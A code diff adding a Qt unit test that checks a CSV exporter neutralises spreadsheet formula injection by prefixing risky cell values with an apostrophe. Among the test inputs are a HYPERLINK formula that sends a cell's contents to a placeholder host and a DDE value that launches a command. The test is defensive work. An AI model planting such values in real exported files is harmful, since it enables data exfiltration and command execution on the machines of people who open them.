@@ -351,6 +351,40 @@ private slots:
                  QByteArray("\"Nov\xe1kov\xe1\";\"\x8a\xe1rka\";\"\"\r"));
     }
 
+    // Values a spreadsheet would run as formulas (they may come from an
+    // imported SOU file) are shown as text; telephone numbers and numbers
+    // with a sign stay as typed.
+    void csvFormulyJakoTekst_data()
+    {
+        QTest::addColumn<QString>("wartosc");
+        QTest::addColumn<QString>("komorka");
+        QTest::newRow("formuła") << "=HYPERLINK(\"http://x.invalid/?\"&A1)"
+                                 << "'=HYPERLINK(\"http://x.invalid/?\"&A1)";
+        QTest::newRow("plus z poleceniem") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
+        QTest::newRow("minus z funkcją") << "-2+SUM(A1:A9)" << "'-2+SUM(A1:A9)";
+        QTest::newRow("małpa") << "@SUMA(1;2)" << "'@SUMA(1;2)";
+        QTest::newRow("po odstępach i tabulatorze") << " \t=1+1" << "' \t=1+1";
+        QTest::newRow("po końcu wiersza") << "\r\n=1+1" << "'\r\n=1+1";
+        QTest::newRow("telefon z kierunkowym") << "+48 600 100 200" << "+48 600 100 200";
+        QTest::newRow("telefon z nawiasem i kreskami") << "+48 (22) 600-10-20" << "+48 (22) 600-10-20";
+        QTest::newRow("liczba ujemna") << "-1,5" << "-1,5";
+        QTest::newRow("kreska") << "-" << "-";
+        QTest::newRow("zwykły tekst") << "Kraków" << "Kraków";
+        QTest::newRow("znak w środku") << "a=b" << "a=b";
+        QTest::newRow("pusty") << "" << "";
+    }
+    void csvFormulyJakoTekst()
+    {
+        QFETCH(QString, wartosc);
+        QFETCH(QString, komorka);
+        QCOMPARE(KomorkaCsvJakoTekst(wartosc), komorka);
+        // In the file the cell is quoted as every other.
+        QString wPliku = komorka;
+        wPliku.replace(QLatin1Char('"'), QStringLiteral("\"\""));
+        QCOMPARE(WierszCsv({QStringLiteral("x"), wartosc}, QStringLiteral(";")),
+                 QStringLiteral("\"x\";\"") + wPliku + QStringLiteral("\"\r\n"));
+    }
+
     void csvZapisNieudany()
     {
         const QString sciezka = m_srodowisko.sciezka(QStringLiteral("brak/lista.csv"));
